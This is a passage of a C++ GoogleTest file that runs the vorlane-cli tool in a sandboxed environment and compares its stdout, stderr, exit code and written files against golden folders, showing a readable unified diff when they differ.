    replace_all(body, "127.0.0.1:" + std::to_string(port), "127.0.0.1:<PORT>");
    return http_response(200, "OK", {{"Content-Type", "text/plain; charset=utf-8"}}, body);
}

struct RunResult {
    int status = -1;
    std::string out, err;
};

// Every file under `dir` with its bytes, by path relative to `dir`.
std::map<std::string, std::string> files_under(const fs::path& dir) {
    std::map<std::string, std::string> out;
    for (const auto& e : fs::recursive_directory_iterator(dir))
        if (!e.is_directory())
            out[fs::relative(e.path(), dir).string()] =
                e.is_symlink() ? "-> " + fs::read_symlink(e.path()).string() : read_file(e.path());
    return out;
}

// Runs vorlane-cli with a fixed environment: nothing of the caller's but PATH (where tshark
// is) and the sanitizers' options.
class Runner {
public:
    Runner(fs::path work, fs::path home) : work_(std::move(work)), home_(std::move(home)) {
        for (const char* sub : {".config", ".local/share", ".cache", "tmp"})
            fs::create_directories(home_ / sub);
        env_ = {"TZ=UTC",
                "LC_ALL=C.UTF-8",
                "LANG=C.UTF-8",
                "HOME=" + home_.string(),
                "XDG_CONFIG_HOME=" + (home_ / ".config").string(),
                "XDG_DATA_HOME=" + (home_ / ".local/share").string(),
                "XDG_CACHE_HOME=" + (home_ / ".cache").string(),
                "TMPDIR=" + (home_ / "tmp").string()};
        for (const char* name : {"PATH", "ASAN_OPTIONS", "UBSAN_OPTIONS", "LSAN_OPTIONS"})
            if (const char* v = std::getenv(name))
                env_.push_back(std::string(name) + "=" + v);
    }

    RunResult run(const std::vector<std::string>& args, const std::string& stdin_file) const {
        const fs::path out_file = home_ / "stdout", err_file = home_ / "stderr";
        const std::string in = stdin_file.empty() ? "/dev/null" : (work_ / stdin_file).string();
        std::vector<std::string> argv_text = {VORLANE_CLI};
        argv_text.insert(argv_text.end(), args.begin(), args.end());
        std::vector<char*> argv, envp;
        for (auto& a : argv_text)
            argv.push_back(a.data());
        argv.push_back(nullptr);
        std::vector<std::string> env = env_;  // execve takes char*, not const char*
        for (auto& e : env)
            envp.push_back(e.data());
        envp.push_back(nullptr);
        const std::string work = work_.string(), out = out_file.string(), err = err_file.string();

        const pid_t pid = ::fork();
        if (pid == 0) {  // only async-signal-safe calls until exec
            const int fd_in = ::open(in.c_str(), O_RDONLY);
            const int fd_out = ::open(out.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0644);
            const int fd_err = ::open(err.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0644);
            if (fd_in < 0 || fd_out < 0 || fd_err < 0 || ::chdir(work.c_str()) != 0 ||
                ::dup2(fd_in, 0) < 0 || ::dup2(fd_out, 1) < 0 || ::dup2(fd_err, 2) < 0)
                ::_exit(126);
            for (const int fd : {fd_in, fd_out, fd_err})
                if (fd > 2)
                    ::close(fd);
            ::execve(argv[0], argv.data(), envp.data());
            ::_exit(127);
        }
        RunResult r;
        int status = 0;
        if (pid < 0 || ::waitpid(pid, &status, 0) != pid)
            throw std::runtime_error("cannot run " + std::string(VORLANE_CLI));
        r.status = WIFEXITED(status) ? WEXITSTATUS(status) : 128 + WTERMSIG(status);
        r.out = read_file(out_file);
        r.err = read_file(err_file);
        return r;
    }

private:
    fs::path work_, home_;
    std::vector<std::string> env_;
};

// Control characters shown escaped, so a diff of binary or terminal text stays readable.
std::string shown(const std::string& line) {
    std::string out;
    for (const unsigned char ch : line) {
        if (ch < 0x20 && ch != '\t') {
            static const char hex[] = "0123456789abcdef";
            out += "\\x";
            out += hex[ch >> 4];
            out += hex[ch & 15];
        } else {
            out += static_cast<char>(ch);
        }
    }
    return out;
}

std::vector<std::string> split_lines(const std::string& text) {
    std::vector<std::string> lines;
    std::size_t start = 0;
    while (start < text.size()) {
        const std::size_t end = text.find('\n', start);
        if (end == std::string::npos) {
            lines.push_back(text.substr(start) + "\\ (no line feed at the end)");
            break;
        }
        lines.push_back(text.substr(start, end - start));
        start = end + 1;
    }
    return lines;
}

// The edits from `a` to `b`, line by line (' ' kept, '-' removed, '+' added), through their
// longest common subsequence; past a few million line pairs, the middle as one replacement.
std::vector<std::pair<char, std::string>> line_edits(const std::vector<std::string>& a,
                                                     const std::vector<std::string>& b) {
    std::size_t head = 0;
    while (head < a.size() && head < b.size() && a[head] == b[head])
        ++head;
    std::size_t tail = 0;
    while (tail < a.size() - head && tail < b.size() - head &&
           a[a.size() - 1 - tail] == b[b.size() - 1 - tail])
        ++tail;
    const std::size_t n = a.size() - head - tail, m = b.size() - head - tail;
    std::vector<std::pair<char, std::string>> edits;
    for (std::size_t i = 0; i < head; ++i)
        edits.emplace_back(' ', a[i]);
    if (n * m <= 4'000'000) {
        // lcs[i][j]: the common subsequence of a[head+i..] and b[head+j..] of the middle.
        std::vector<std::uint32_t> lcs((n + 1) * (m + 1), 0);
        const auto at = [&](std::size_t i, std::size_t j) -> std::uint32_t& {
            return lcs[i * (m + 1) + j];
        };
        for (std::size_t i = n; i-- > 0;)
            for (std::size_t j = m; j-- > 0;)
                at(i, j) = a[head + i] == b[head + j] ? at(i + 1, j + 1) + 1
                                                      : std::max(at(i + 1, j), at(i, j + 1));
        std::size_t i = 0, j = 0;
        while (i < n || j < m) {
            if (i < n && j < m && a[head + i] == b[head + j]) {
                edits.emplace_back(' ', a[head + i++]);
                ++j;
            } else if (j == m || (i < n && at(i + 1, j) >= at(i, j + 1))) {
                edits.emplace_back('-', a[head + i++]);
            } else {
                edits.emplace_back('+', b[head + j++]);
            }
        }
    } else {
        for (std::size_t i = 0; i < n; ++i)
            edits.emplace_back('-', a[head + i]);
        for (std::size_t j = 0; j < m; ++j)
            edits.emplace_back('+', b[head + j]);
    }
    for (std::size_t i = a.size() - tail; i < a.size(); ++i)
        edits.emplace_back(' ', a[i]);
    return edits;
}

// The first hunks of a unified diff from the golden text to the actual one, with three lines
// of context: enough to see what changed, short enough to read in a test log.
std::string unified_diff(const std::string& expected, const std::string& actual,
                         const std::string& label) {
    const auto edits = line_edits(split_lines(expected), split_lines(actual));
    constexpr std::size_t context = 3, max_hunks = 3, max_lines = 60;
    // The line number in each text where each edit starts.
    std::vector<std::size_t> a_line(edits.size() + 1), b_line(edits.size() + 1);
    for (std::size_t k = 0, an = 1, bn = 1; k <= edits.size(); ++k) {
        a_line[k] = an;
        b_line[k] = bn;
        if (k < edits.size()) {
            an += edits[k].first != '+';
            bn += edits[k].first != '-';
        }
    }
    std::ostringstream d;
    d << "--- golden/" << label << "\n+++ actual/" << label << "\n";
    std::size_t k = 0, hunks = 0, lines = 0;
    while (k < edits.size()) {
        std::size_t change = k;
        while (change < edits.size() && edits[change].first == ' ')
            ++change;
        if (change == edits.size())
            break;
        if (hunks == max_hunks || lines >= max_lines) {
            d << "(more differences follow)\n";
            break;
        }
        const std::size_t start = std::max(k, change >= context ? change - context : 0);
        std::size_t last = change;
        for (std::size_t e = change; e < edits.size() && e - last <= 2 * context; ++e)
            if (edits[e].first != ' ')
                last = e;
        const std::size_t stop = std::min(edits.size(), last + 1 + context);
        d << "@@ -" << a_line[start] << ',' << a_line[stop] - a_line[start] << " +" << b_line[start]
          << ',' << b_line[stop] - b_line[start] << " @@\n";
        for (std::size_t e = start; e < stop; ++e, ++lines) {
            if (lines == max_lines) {
                d << "(the hunk goes on)\n";
                break;
            }
            d << edits[e].first << shown(edits[e].second) << '\n';
        }
        k = stop;
        ++hunks;
    }
    return d.str();
}

// An argument as a shell would take it back, control characters shown escaped.
std::string quoted(const std::string& a) {
    if (!a.empty() && a.find_first_not_of("abcdefghijklmnopqrstuvwxyzABCDEFGHIJKLMNOPQRSTUVWXYZ"
                                          "0123456789-_./:=,+@%") == std::string::npos)
        return a;
    std::string out = "'";
    for (const char ch : a)
        out += ch == '\'' ? std::string("'\\''") : std::string(1, ch);
    return shown(out + "'");
}

// What the case runs, for the reader of its folder.
std::string command_text(const Case& c) {
    const auto line = [](const std::vector<std::string>& args) {
        std::string text = "vorlane-cli";
        for (const auto& a : args)
            text += " " + quoted(a);
        return text;
    };
    std::string out;
    for (const auto& s : c.setup)
        out += s.cli.empty() ? "first: write " + s.file + " (" + std::to_string(s.content.size()) +
                                   " bytes)\n"
                             : "first: " + line(s.cli) + "\n";
    return out + line(c.args) + (c.stdin_file.empty() ? "" : " < " + c.stdin_file) + "\n";
}

// gtest names a failing case by this rather than by the bytes of its parameter.
void PrintTo(const Case& c, std::ostream* os) {
    *os << c.name;
}

class CommandGolden : public ::testing::TestWithParam<Case> {
protected:
    void SetUp() override { clear_proxy_environment(); }

    // The case's text with the varying parts replaced by their names.
    std::string normalised(std::string text) const {
        replace_all(text, work().string(), "<TMP>");
        replace_all(text, home().string(), "<HOME>");
        replace_all(text, VORLANE_SOURCE_DIR, "<SRC>");
        if (server_)
            replace_all(text, "127.0.0.1:" + std::to_string(server_->port()), "127.0.0.1:<PORT>");
        // The report says when it was made; a history file set aside is named by the time.
        static const std::regex generated(
            "(Generated: |生成时间：)[0-9]{4}-[0-9]{2}-[0-9]{2} [0-9]{2}:[0-9]{2}:[0-9]{2} "
            "[+-][0-9]{4}");
        static const std::regex set_aside("\\.corrupt-[0-9]{8}T[0-9]{6}Z");
        if (text.find("Generated: ") != std::string::npos ||
            text.find("生成时间：") != std::string::npos)
            text = std::regex_replace(text, generated, "$1<TIME>");
        if (text.find(".corrupt-") != std::string::npos)
            text = std::regex_replace(text, set_aside, ".corrupt-<TIME>");
        return text;
    }

    std::string expanded(std::string text) const {
        replace_all(text, "<SRC>", VORLANE_SOURCE_DIR);
        replace_all(text, "<TMP>", work().string());
        replace_all(text, "<MMDB>", VORLANE_TEST_MMDB_DIR);
        if (server_)
            replace_all(text, "<PORT>", std::to_string(server_->port()));
        return text;
    }
    std::vector<std::string> expanded(std::vector<std::string> args) const {
        for (auto& a : args)
            a = expanded(a);
        return args;
    }

    // The command's working folder and its home, side by side so neither name holds the other.
    fs::path work() const { return root_.path() / "work"; }
    fs::path home() const { return root_.path() / "home"; }

    TempDir root_;
    std::unique_ptr<TestServer> server_;
};

TEST_P(CommandGolden, OutputsMatch) {
    const Case& c = GetParam();
    if (needs_server(c)) {
        // The handler runs only once a request arrives, when the port is known.
        auto port = std::make_shared<std::atomic<int>>(0);
        server_ = std::make_unique<TestServer>(
            [port](const ReceivedRequest& r) { return echo(r, port->load()); });
        port->store(server_->port());
    }
    fs::create_directories(work());
    const Runner runner(work(), home());
    for (const auto& step : c.setup) {
        if (step.cli.empty()) {
            const fs::path file = work() / step.file;
            fs::create_directories(file.parent_path());
            write_file(file, expanded(step.content));
            continue;
        }
        const RunResult r = runner.run(expanded(step.cli), "");
        ASSERT_EQ(r.status, 0) << "the step before the command failed: " << command_text(c)
                               << r.err;
    }
    const auto before = files_under(work());
    const RunResult r = runner.run(expanded(c.args), expanded(c.stdin_file));

    std::map<std::string, std::string> actual = {
        {"command.txt", command_text(c)},
        {"stdout.txt", normalised(r.out)},
        {"stderr.txt", normalised(r.err)},
        {"exit_code.txt", std::to_string(r.status) + "\n"},
    };
    for (const auto& [path, bytes] : files_under(work())) {
        const auto was = before.find(path);
        if (was != before.end() && was->second == bytes)
            continue;  // an input the command left as it was
        const std::string name = normalised(path);
        ASSERT_EQ(fixed_files.count(name), 0u) << c.name << ": an output is named " << name;
        actual[name] = normalised(bytes);
    }

    const fs::path dir = golden_root / c.name;
    if (rewriting()) {
        fs::remove_all(dir);
        for (const auto& [name, bytes] : actual) {
            fs::create_directories((dir / name).parent_path());
            write_file(dir / name, bytes);
        }
        return;
    }
    ASSERT_TRUE(fs::is_directory(dir)) << c.name << ": no golden folder " << dir.string()
                                       << " (VORLANE_REWRITE_GOLDEN=1 writes it)";
    const auto expected = files_under(dir);
    for (const auto& [name, bytes] : actual) {
        const auto it = expected.find(name);
        if (it == expected.end())
            ADD_FAILURE() << c.name << ": " << name << " was written but has no golden file";
        else if (it->second != bytes)
            ADD_FAILURE() << c.name << ": " << name << " differs from the golden file\n"
                          << unified_diff(it->second, bytes, c.name + "/" + name);
    }
    for (const auto& [name, bytes] : expected)
        if (!actual.count(name))
            ADD_FAILURE() << c.name << ": " << name
                          << " is in the golden folder but was not written";
}

INSTANTIATE_TEST_SUITE_P(Commands, CommandGolden, ::testing::ValuesIn(cases()),
                         [](const ::testing::TestParamInfo<Case>& param) {
                             return param.param.name;
                         });

// Every folder under tests/golden/commands belongs to a case; a rewrite removes the others.
TEST(CommandGoldenFolders, OnePerCase) {
    std::set<std::string> names;
    for (const auto& c : cases())
        ASSERT_TRUE(names.insert(c.name).second) << "two cases are named " << c.name;
    if (!fs::is_directory(golden_root)) {
        ASSERT_TRUE(rewriting()) << "no folder " << golden_root.string();
        return;
    }
    for (const auto& e : fs::directory_iterator(golden_root)) {
        const std::string name = e.path().filename().string();
        if (!e.is_directory() || names.count(name))
            continue;
        if (rewriting())
            fs::remove_all(e.path());
        else
            ADD_FAILURE() << golden_root.string() << "/" << name << " belongs to no case";
    }
}

}  // namespace
}  // namespace vorlane::testing
